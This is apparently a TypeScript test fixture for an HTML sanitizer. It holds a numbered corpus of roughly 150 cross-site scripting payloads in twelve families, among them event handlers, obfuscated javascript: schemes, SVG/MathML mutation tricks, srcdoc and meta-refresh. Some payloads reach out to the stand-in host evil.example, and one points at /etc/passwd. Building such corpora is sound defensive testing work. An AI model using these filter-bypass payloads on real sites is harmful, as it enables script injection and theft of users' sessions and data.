// Script-running markup of our own, by family. Each payload carries its own marker: the code it
// tries to run posts "xss:<marker>" to the top window, and what it tries to load or open names
// evil.example/<marker>, so a payload that gets through is named in the failure.

export interface Payload {
  /**
   * The marker, a capital P and three digits, as in P009. The surface test picks it out of
   * requested addresses and leftover risky markup with the pattern P plus three digits, and puts
   * END- and the id after each payload to learn whether the text behind it was still drawn. Ids
   * must be distinct: the tried payloads are kept in a set by id, so two payloads sharing one
   * would leave that set smaller than the corpus and fail the run.
   */
  id: string
  /**
   * A label for people and for the corpus test; it is not part of the markup, and the surface
   * findings carry only ids, so this is where an id from a failure leads to its group. The corpus
   * test wants at least ten distinct labels. There are twelve now: folding three groups into one
   * leaves ten and passes, folding one more fails although no payload was lost.
   */
  family: string
  /**
   * Raw markup with the marker already filled in, joined into a batch without escaping or repair.
   * Many payloads are left unclosed on purpose and may swallow what follows them, their own END
   * mark included. tryBatch then queues each payload without a mark again as a batch of one, where
   * it counts as tried with or without the mark. The text must contain the id, which the corpus
   * test checks, or a finding could not be traced back to its payload.
   */
  html: string
}

/**
 * The host that payloads try to reach. The surface test imports the same constant for its route
 * pattern and answers every matching request itself with an empty 204, so the markup and the
 * interception change together and nothing depends on a real server. Requests of type image or
 * media are answered but not held against a payload, because rich text may show pictures; for
 * other types the marker in the address is recorded as loaded. The example top-level domain is
 * reserved, so the name belongs to no real site.
 */
export const EVIL = 'evil.example'

/** The code a payload tries to run, in single quotes only, so it fits inside "…" attributes. */
export const js = (m: string) => `top.postMessage('xss:${m}','*')`

/**
 * Encodes the UTF-8 bytes of the text, so a whole document fits in a data: address without quotes
 * or angle brackets that would end the attribute around it: the three characters of an opening p
 * tag become PHA+. The marker inside can no longer be read from outside, which is why the payloads
 * that use this also append # and the plain marker to the address. Without that suffix an address
 * left in the rendered text would name no payload. Buffer comes from Node, so this works in the
 * test process and not inside the page.
 */
const b64 = (s: string) => Buffer.from(s, 'utf8').toString('base64')

/**
 * A label and the functions that build its payloads. They are functions and not finished strings
 * because the marker depends on the place in the whole corpus, which is known only when all
 * families are laid end to end. A new maker has to put its argument into the markup, directly or
 * through js, and should use it for every address and message in it, so that whichever part gets
 * through names the right payload.
 */
type Family = [family: string, make: ((m: string) => string)[]]

// Ways of writing "javascript:" that browsers or lax filters have read as the scheme.
const JS_SCHEMES = [
  'javascript:',
  'JaVaScRiPt:',
  ' javascript:',
  '\tjavascript:',
  '\njavascript:',
  'java\tscript:',
  'java&#x09;script:',
  'java&#10;script:',
  'java&NewLine;script:',
  '&#106;avascript:',
  '&#x6A;avascript:',
  '&#0000106&#0000097vascript:',
  'javascript&colon;',
  'javascript&#58;',
  'jav&#x61;script:',
  '&#14;javascript:',
  '\x01javascript:',
  'javascript\u0000:',
  'JAVASCRIPT:',
  'javascript :',
]

/**
 * Order matters: markers are numbered straight through, so the eight script elements are P001 to
 * P008, the event handlers start at P009, and an entry added in the middle renames all that
 * follow. The quotes around js matter too. Its code holds single quotes, so it goes unchanged into
 * double-quoted attributes, while a single-quoted one needs them written as &#39; or the value
 * would end early. Some entries rely on features that current browsers lack, such as vbscript:
 * links; they still count, since an address left in the text that is not http(s) is a finding even
 * when nothing runs.
 */
const FAMILIES: Family[] = [
  [
    'script elements',
    [
      (m) => `<script>${js(m)}</script>`,
      (m) => `<SCRIPT>${js(m)}</SCRIPT>`,
      (m) => `<script/x>${js(m)}</script>`,
      (m) => `<script src="data:text/javascript,${encodeURIComponent(js(m))}"></script>`,
      (m) => `<script src="https://${EVIL}/${m}.js"></script>`,
      (m) => `<scr<script>ipt>${js(m)}</scr</script>ipt>`,
      (m) => `<template><script>${js(m)}</script></template>`,
      (m) => `<script type="module">${js(m)}</script>`,
    ],
  ],
  [
    'event handlers',
    [
      (m) => `<img src="x" onerror="${js(m)}">`,
      (m) => `<IMG SRC=x ONERROR="${js(m)}">`,
      (m) => `<img/src=x/onerror="${js(m)}">`,
      (m) => `<img src=x onerror=${js(m).replace(/'/g, '&#39;')}>`,
      (m) => `<img src="x" onerror="&#116;&#111;&#112;.postMessage('xss:${m}','*')">`,
      (m) => `<svg onload="${js(m)}"></svg>`,
      (m) => `<body onload="${js(m)}"><p>正文</p></body>`,
      (m) => `<iframe onload="${js(m)}"></iframe>`,
      (m) => `<input autofocus onfocus="${js(m)}">`,
      (m) => `<details open ontoggle="${js(m)}"><summary>详情</summary></details>`,
      (m) => `<video><source onerror="${js(m)}"></video>`,
      (m) => `<audio src="x" onerror="${js(m)}"></audio>`,
      (m) => `<marquee onstart="${js(m)}">滚动</marquee>`,
      (m) => `<select autofocus onfocus="${js(m)}"><option>1</option></select>`,
      (m) => `<textarea autofocus onfocus="${js(m)}"></textarea>`,
      (m) => `<div tabindex="0" autofocus onfocusin="${js(m)}">块</div>`,
      (m) => `<p onmouseover="${js(m)}" onclick="${js(m)}" onpointerdown="${js(m)}">点我</p>`,
      (m) => `<b onanimationstart="${js(m)}" style="animation:spin 1s">动画</b>`,
      (m) => `<img src=x onerror\n=\n"${js(m)}">`,
      (m) => `<img src=x:x onerror&#x3d;"${js(m)}">`,
      (m) => `<object data="x" onerror="${js(m)}"></object>`,
      (m) => `<link rel="stylesheet" href="x" onerror="${js(m)}">`,
      (m) => `<style onload="${js(m)}"></style>`,
      (m) => `<img src="/media/pic/a.svg?w=4&h=4" onload="${js(m)}">`,
    ],
  ],
  [
    'javascript: links',
    [
      ...JS_SCHEMES.map((scheme) => (m: string) => `<a href="${scheme}${js(m)}">链接</a>`),
      (m) => `<a href='javascript:${js(m).replace(/'/g, '&#39;')}'>单引号</a>`,
      (m) => `<a href=javascript:${js(m).replace(/'/g, '&#39;')}>无引号</a>`,
      (m) => `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${js(m)}"></map><img src="x.png" usemap="#m">`,
      (m) => `<iframe src="javascript:${js(m)}"></iframe>`,
      (m) => `<object data="javascript:${js(m)}"></object>`,
      (m) => `<embed src="javascript:${js(m)}">`,
      (m) => `<a href="javascript:void(0)" data-x="${m}">void</a>`,
      (m) => `<a href="jav&#x0D;ascript:${js(m)}">回车</a>`,
    ],
  ],
  [
    'data: and vbscript: links',
    [
      (m) => `<a href="data:text/html,<script>${js(m)}</script>">数据</a>`,
      (m) => `<a href="DATA:text/html;base64,${b64(`<script>${js(m)}</script>`)}#${m}">大写</a>`,
      (m) => `<iframe src="data:text/html,<script>${js(m)}</script>"></iframe>`,
      (m) => `<iframe src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${js(m)}&quot;/>"></iframe>`,
      (m) => `<object data="data:text/html;base64,${b64(`<script>${js(m)}</script>`)}#${m}"></object>`,
      (m) => `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${js(m)}"/>`)}#${m}">`,
      (m) => `<a href=" data:text/html,<script>${js(m)}</script>">空格</a>`,
      (m) => `<a href="vbscript:msgbox('${m}')">vb</a>`,
      (m) => `<a href="VBScript:${js(m)}">VB</a>`,
      (m) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'><script>${js(m)}</script></svg>">`,
      (m) => `<a href="blob:https://${EVIL}/${m}">blob</a>`,
      (m) => `<a href="file:///etc/passwd#${m}">file</a>`,
    ],
  ],
  [
    'srcdoc',
    [
      (m) => `<iframe srcdoc="<script>${js(m)}</script>"></iframe>`,
      (m) => `<iframe srcdoc="&lt;script&gt;${js(m)}&lt;/script&gt;"></iframe>`,
      (m) => `<iframe srcdoc="<img src=x onerror=&quot;${js(m)}&quot;>"></iframe>`,
      (m) => `<iframe sandbox="allow-scripts" srcdoc="<script>${js(m)}</script>"></iframe>`,
      (m) => `<frameset><frame srcdoc="<script>${js(m)}</script>"></frameset>`,
    ],
  ],
  [
    'SVG and MathML',
    [
      (m) => `<svg><script>${js(m)}</script></svg>`,
      (m) => `<svg><script href="data:,${encodeURIComponent(js(m))}"></script></svg>`,
      (m) => `<svg><a xlink:href="javascript:${js(m)}"><text x="10" y="20">点</text></a></svg>`,
      (m) => `<svg><a href="javascript:${js(m)}"><rect width="40" height="40"/></a></svg>`,
      (m) => `<svg><animate attributeName="href" values="javascript:${js(m)}"/><a><text>动</text></a></svg>`,
      (m) => `<svg><set attributeName="onmouseover" to="${js(m)}"/></svg>`,
      (m) => `<svg><animate onbegin="${js(m)}" attributeName="x" dur="1s"/></svg>`,
      (m) => `<svg><foreignObject><img src="x" onerror="${js(m)}"></foreignObject></svg>`,
      (m) => `<svg><style><img src="x" onerror="${js(m)}"></style></svg>`,
      (m) => `<svg></p><style><a id="</style><img src=1 onerror=${js(m).replace(/'/g, '&#39;')}>">`,
      (m) => `<math><mtext><table><mglyph><style><img src=x onerror="${js(m)}">`,
      (m) => `<math><style><img src=x onerror="${js(m)}"></style></math>`,
      (m) => `<math><mi xlink:href="javascript:${js(m)}">x</mi></math>`,
      (m) => `<math href="javascript:${js(m)}"><mtext>数学</mtext></math>`,
      (m) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${js(m)}">`,
      (m) => `<math><annotation-xml encoding="text/html"><img src=x onerror="${js(m)}"></annotation-xml></math>`,
      (m) => `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="${m}" xmlns="http://www.w3.org/2000/svg"><image href="1" onerror="${js(m)}"/></svg>`)}#${m}"/></svg>`,
      (m) => `<svg><image href="x" onerror="${js(m)}"/></svg>`,
    ],
  ],
  [
    'meta refresh and base',
    [
      (m) => `<meta http-equiv="refresh" content="0;url=javascript:${js(m)}">`,
      (m) => `<meta http-equiv="refresh" content="0; url=https://${EVIL}/${m}">`,
      (m) => `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${b64(`<script>${js(m)}</script>`)}#${m}">`,
      (m) => `<META HTTP-EQUIV="Refresh" CONTENT="1;URL=https://${EVIL}/${m}">`,
      (m) => `<base href="https://${EVIL}/${m}/"><a href="x">相对链接</a>`,
      (m) => `<base href="javascript:${js(m)}//"><a href="/x">基址</a>`,
      (m) => `<base target="_top" href="https://${EVIL}/${m}/"><script src="x.js"></script>`,
      (m) => `<meta http-equiv="set-cookie" content="vm=${m}">`,
    ],
  ],
  [
    'forms and actions',
    [
      (m) => `<form action="javascript:${js(m)}"><input type="submit" value="提交"></form>`,
      (m) => `<form action="https://${EVIL}/${m}" method="post"><input name="p" value="1"><button>提交</button></form>`,
      (m) => `<button formaction="javascript:${js(m)}">按钮</button>`,
      (m) => `<form id="f${m}"></form><button form="f${m}" formaction="javascript:${js(m)}">外部</button>`,
      (m) => `<input type="image" src="x" formaction="javascript:${js(m)}">`,
      (m) => `<isindex action="javascript:${js(m)}" type="image">`,
      (m) => `<form><input name="action" value="x"><input type="submit" formaction="https://${EVIL}/${m}"></form>`,
    ],
  ],
  [
    'styles',
    [
      (m) => `<div style="background:url(javascript:${js(m)})">背景</div>`,
      (m) => `<div style="background-image:url('https://${EVIL}/${m}.css')">背景二</div>`,
      (m) => `<style>@import 'https://${EVIL}/${m}.css';</style>`,
      (m) => `<style>body{background:url("javascript:${js(m)}")}</style>`,
      (m) => `<link rel="stylesheet" href="https://${EVIL}/${m}.css">`,
      (m) => `<div style="width:expression(${js(m)})">表达式</div>`,
      (m) => `<div style="behavior:url(https://${EVIL}/${m}.htc)">行为</div>`,
      (m) => `<p style="position:fixed;inset:0;z-index:9999;background:red" onclick="${js(m)}">覆盖</p>`,
      (m) => `<link rel="import" href="https://${EVIL}/${m}.html">`,
      (m) => `<link rel="prefetch" href="https://${EVIL}/${m}">`,
    ],
  ],
  [
    'mutation forms',
    [
      (m) => `<noscript><p title="</noscript><img src=x onerror=${js(m).replace(/'/g, '&#39;')}>"></noscript>`,
      (m) => `<textarea><img title="</textarea><img src=x onerror=${js(m).replace(/'/g, '&#39;')}>"></textarea>`,
      (m) => `<title><img title="</title><img src=x onerror=${js(m).replace(/'/g, '&#39;')}>"></title>`,
      (m) => `<xmp><img title="</xmp><img src=x onerror=${js(m).replace(/'/g, '&#39;')}>"></xmp>`,
      (m) => `<noembed><img title="</noembed><img src=x onerror=${js(m).replace(/'/g, '&#39;')}>"></noembed>`,
      (m) => `<noframes><img title="</noframes><img src=x onerror=${js(m).replace(/'/g, '&#39;')}>"></noframes>`,
      (m) => `<iframe><img title="</iframe><img src=x onerror=${js(m).replace(/'/g, '&#39;')}>"></iframe>`,
      (m) => `<!--><img src=x onerror="${js(m)}">-->`,
      (m) => `<![CDATA[><img src=x onerror="${js(m)}">]]>`,
      (m) => `<?xml version="1.0"?><img src=x onerror="${js(m)}">`,
      (m) => `<style><style/><img src=x onerror="${js(m)}">`,
      (m) => `<table><tr><td><form><img src=x onerror="${js(m)}"></td></tr></table>`,
      (m) => `<a id="x"><a id="x" name="y"><img src=x onerror="${js(m)}" name="body">`,
      (m) => `<form id="test"></form><button form="test" formaction="javascript:${js(m)}">X</button>`,
      (m) => `<select><template><img src=x onerror="${js(m)}"></template></select>`,
      (m) => `<svg><![CDATA[ ]><img src=x onerror="${js(m)}"> ]]></svg>`,
    ],
  ],
  [
    'nested and malformed',
    [
      (m) => `<<img src=x onerror="${js(m)}">`,
      (m) => `<img src=x onerror="${js(m)}"`,
      (m) => `<div><p><b><i><img src=x onerror="${js(m)}"></b></p></i>`,
      (m) => `<table><td><img src=x onerror="${js(m)}"></td>`,
      (m) => `<a href="javascript:${js(m)}"<b>缺括号</b>`,
      (m) => `<img """><script>${js(m)}</script>">`,
      (m) => `<scr\0ipt>${js(m)}</scr\0ipt>`,
      (m) => `<img src=\`x\`onerror="${js(m)}">`,
      (m) => `<img src=x onerror="${js(m)}"/>`,
      (m) => `<p><a href="https://ok.example/">正常</a><a/href="javascript:${js(m)}">斜杠</a></p>`,
      (m) => `<div <img src=x onerror="${js(m)}">>`,
      (m) => `<ul><li><ol><li><img src=x onerror="${js(m)}"></ul>`,
      (m) => `${'<div>'.repeat(200)}<img src=x onerror="${js(m)}">${'</div>'.repeat(200)}`,
      (m) => `<img src="x" alt="'"onerror="${js(m)}">`,
      (m) => `<a href="  javascript:${js(m)}  ">前后空格</a>`,
      (m) => `<img src=x onerror=&#x22;${js(m)}&#x22;>`,
    ],
  ],
  [
    'frames, objects and odd elements',
    [
      (m) => `<iframe src="https://${EVIL}/${m}"></iframe>`,
      (m) => `<object data="https://${EVIL}/${m}.swf" type="application/x-shockwave-flash"></object>`,
      (m) => `<embed src="https://${EVIL}/${m}.swf">`,
      (m) => `<applet code="x" codebase="https://${EVIL}/${m}/"></applet>`,
      (m) => `<portal src="https://${EVIL}/${m}"></portal>`,
      (m) => `<frameset onload="${js(m)}"></frameset>`,
      (m) => `<dialog open onclose="${js(m)}"><form method="dialog"><button>关</button></form></dialog>`,
      (m) => `<a href="https://ok.example/" ping="https://${EVIL}/${m}">ping</a>`,
      (m) => `<img srcset="javascript:${js(m)} 1x, https://${EVIL}/${m}.png 2x">`,
      (m) => `<video poster="javascript:${js(m)}"></video>`,
      (m) => `<input type="hidden" accesskey="x" onclick="${js(m)}">`,
      (m) => `<keygen autofocus onfocus="${js(m)}">`,
    ],
  ],
]

/** The corpus: every family's payloads, each with its own marker (P001, P002, …). */
export const PAYLOADS: Payload[] = FAMILIES.flatMap(([family, makes]) => makes.map((make) => ({ family, make }))).map(({ family, make }, i) => {
  // The index runs over the flattened list and not within a family: index 8, the first event
  // handler, becomes P009. The padding is needed twice. The surface test looks for exactly three
  // digits, so P9 would not be found, and it searches the text for END- plus the id, where an
  // unpadded P1 would also be found inside P10. With a fixed width no marker is the beginning of
  // another. Three digits serve up to 999 payloads; a longer number would be cut to its first
  // three digits when read back.
  const id = `P${String(i + 1).padStart(3, '0')}`
  // Each maker is called once, when the module loads, so every surface and both policies get the
  // same strings. The id in the record and the one in the markup are the same value, which closes
  // the circle: the first maker gets P001 and yields a script element that would post xss:P001 to
  // the top window. The listener there drops the first four characters and reports P001, and the
  // failure then shows P001 under ran.
  return { id, family, html: make(id) }
})
